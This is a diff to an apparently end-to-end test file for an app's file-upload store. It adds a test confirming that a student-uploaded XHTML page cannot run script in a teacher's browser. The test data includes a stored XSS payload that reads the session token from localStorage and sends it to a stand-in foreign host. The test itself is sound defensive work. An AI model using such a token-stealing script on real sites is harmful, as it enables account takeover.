@@ -5,6 +5,7 @@ import { rawRequest } from '../server/test_client.ts';
 import { COSClientBase } from '../src/utils/upload/cos/cos_client_base.ts';
 import type { COSConfig } from '../src/utils/upload/cos/cos_config.ts';
 import { closeUpdateDialog, clientHeaders, signIn as signInAtStandIn } from './app_start';
+import { getStored } from './stand_in';
 
 // Bad replies, broken pages and what the stand-in refuses, seen from the browser.
 
@@ -79,9 +80,9 @@ test.describe('the object store', () => {
     name: string,
     contentType: string,
     body: string,
-    { forged = false } = {},
+    { forged = false, as = ['teacher', 'Teacher@123'], module = '' } = {},
   ) {
-    const { token } = await signInAtStandIn(request, 'teacher', 'Teacher@123');
+    const { token } = await signInAtStandIn(request, as[0]!, as[1]!);
     const res = await request.get('/api/cloudDisk/cloudDiskContent/cos/getTempKey', {
       headers: clientHeaders(token),
     });
@@ -99,7 +100,8 @@ test.describe('the object store', () => {
       uri: `http://${String(data.bucket)}.cos.${String(data.region)}.localhost:${base.port}`,
     };
     const signer = new COSClientBase(config as unknown as COSConfig);
-    const key = `${Object.values(data.filePath as Record<string, string>)[0]}/${name}`;
+    const prefixes = data.filePath as Record<string, string>;
+    const key = `${module === '' ? Object.values(prefixes)[0] : prefixes[module]}/${name}`;
     const bytes = Buffer.from(body);
     const put = signer.getRequest(
       key,
@@ -127,12 +129,56 @@ test.describe('the object store', () => {
     expect(await page.title()).not.toBe('ran');
   });
 
+  test("a student's stored XSL page runs nothing when a signed-in teacher opens it", async ({
+    page,
+    request,
+  }) => {
+    const foreign = async () =>
+      (await (await request.get('/__test__/foreign')).json()) as {
+        origin: string;
+        requests: { url: string }[];
+      };
+    const { origin } = await foreign();
+    // an XHTML page that would hand the reader's token to another site and mark its title
+    const steal = `new Image().src = '${origin}/steal?t=' + localStorage.getItem('CapacitorStorage.sp_token'); document.title = 'ran';`;
+    const xhtml = `<html xmlns="http://www.w3.org/1999/xhtml"><head><title>stored</title><script>${steal}</script></head><body/></html>`;
+    const { status, readUrl } = await signedPut(request, 'a.xsl', 'text/xsl', xhtml, {
+      as: ['student', 'Student@123'],
+      module: 'avatar',
+    });
+    expect(status).toBe(200);
+    expect(readUrl).toMatch(
+      /^http:\/\/qinghe-1300000000\.cos\.ap-shanghai\.localhost:\d+\/avatar\/1001\/4\/a\.xsl$/,
+    );
+    const stored = await getStored(readUrl);
+    expect(stored.headers['content-type']).toBe('application/octet-stream');
+    expect(stored.headers['content-security-policy']).toBe("sandbox; default-src 'none'");
+
+    await signInAsTeacher(page);
+    expect(
+      await page.evaluate(() => localStorage.getItem('CapacitorStorage.sp_token')),
+    ).toBeTruthy();
+    // from the bucket's own host it only downloads
+    const download = page.waitForEvent('download');
+    await page.goto(readUrl).catch(() => {});
+    expect((await download).url()).toBe(readUrl);
+    // under the app's origin there is nothing stored to open
+    const onApp = await page.goto('/cos' + new URL(readUrl).pathname);
+    expect(onApp!.status()).toBe(404);
+    if (process.env.E2E_SHOTS) {
+      await page.screenshot({ path: `${process.env.E2E_SHOTS}/stored_xsl_on_app.png` });
+    }
+    expect(await page.title()).not.toBe('ran');
+    await page.waitForTimeout(300);
+    expect((await foreign()).requests.filter((r) => r.url.startsWith('/steal'))).toEqual([]);
+  });
+
   test('a write without issued credentials is refused', async ({ request }) => {
     const { status, readUrl } = await signedPut(request, 'forged.png', 'image/png', 'x', {
       forged: true,
     });
     expect(status).toBe(403);
-    expect((await request.get(readUrl)).status()).toBe(404);
+    expect((await getStored(readUrl)).status).toBe(404);
   });
 });
 
